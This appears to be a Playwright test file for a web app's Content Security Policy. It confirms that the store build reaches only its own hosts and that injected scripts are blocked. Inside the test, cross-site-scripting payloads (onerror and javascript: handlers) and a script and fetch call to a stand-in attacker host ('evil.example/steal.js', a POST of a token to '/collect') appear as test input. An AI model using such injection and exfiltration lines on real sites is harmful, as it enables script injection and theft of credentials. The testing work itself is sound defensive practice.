import { expect, expectHomeShown, test } from './fixtures';
import { policyAllows as allows, policyDirectives as directivesOf, watchPolicyViolations } from './content-policy';
import { environment as storeBuild } from '../src/environments/environment.prod';
import { openFresh, resetBackend } from './stand-in';

test.beforeEach(() => resetBackend());

declare global {
  interface Window {
    __ran?: string[];
  }
}

test('the page runs only its own scripts: an injected script, handler or outside script never runs, nor reaches out', async ({ page }) => {
  const refused = await watchPolicyViolations(page);
  await openFresh(page, '/home');
  await expectHomeShown(page);
  // The build's stylesheet switch is the one inline handler allowed: the styles are on.
  expect(await page.locator('link[rel="stylesheet"][onload]').evaluateAll((links) => links.map((link) => (link as HTMLLinkElement).media))).toEqual(['all']);
  expect(refused).toEqual([]);

  await page
    .context()
    .route('https://evil.example/**', (route) => route.fulfill({ contentType: 'text/javascript', body: '(window.__ran ??= []).push("outside")' }));
  const reached = await page.evaluate(async () => {
    const inline = document.createElement('script');
    inline.textContent = '(window.__ran ??= []).push("inline")';
    document.head.append(inline);
    const outside = document.createElement('script');
    outside.src = 'https://evil.example/steal.js';
    document.head.append(outside);
    const box = document.createElement('div');
    box.innerHTML = '<img src="x" onerror="(window.__ran ??= []).push(\'handler\')"><a href="javascript:(window.__ran ??= []).push(\'link\')">x</a>';
    document.body.append(box);
    box.querySelector('a')!.click();
    await new Promise((done) => setTimeout(done, 300));
    return fetch('https://evil.example/collect', { method: 'POST', body: 'token' }).then(
      () => 'reached',
      () => 'refused',
    );
  });
  expect(reached).toBe('refused');
  expect(await page.evaluate(() => window.__ran)).toBeUndefined();
  await expect
    .poll(() => refused.map((v) => v.directive).sort())
    .toEqual(['connect-src', 'script-src-attr', 'script-src-elem', 'script-src-elem', 'script-src-elem']);
});

test('the policy lets the store build reach its own hosts and the local build the stand-ins', async ({ page }) => {
  await openFresh(page, '/home');
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  const directives = directivesOf(policy ?? '');
  const reach = (directive: string, address: string) => expect(allows(directives.get(directive) ?? [], address), `${directive} ${address}`).toBe(true);
  for (const address of [storeBuild.base_url, storeBuild.calendar.tokenEndpoint, storeBuild.calendar.apiHost]) reach('connect-src', address);
  reach('img-src', storeBuild.image_url);
  for (const address of [storeBuild.gateway.liveHost, storeBuild.gateway.testHost, 'https://video.fair.example/embed/1']) reach('frame-src', address);
  // The local build's stand-ins: the calendar three ports above the app, the gateway two (both of its names).
  const port = Number(new URL(page.url()).port);
  reach('connect-src', `http://localhost:${port + 3}/token`);
  for (const host of ['localhost', '127.0.0.1']) reach('frame-src', `http://${host}:${port + 2}/`);
  // Nothing else: no plain-web frames, no outside scripts, no plug-ins, no other base.
  expect(allows(directives.get('frame-src') ?? [], 'http://evil.example/')).toBe(false);
  expect(directives.get('script-src')?.filter((source) => !source.startsWith("'sha256-"))).toEqual(["'self'", "'unsafe-hashes'"]);
  expect(directives.get('object-src')).toEqual(["'none'"]);
  expect(directives.get('base-uri')).toEqual(["'self'"]);
});
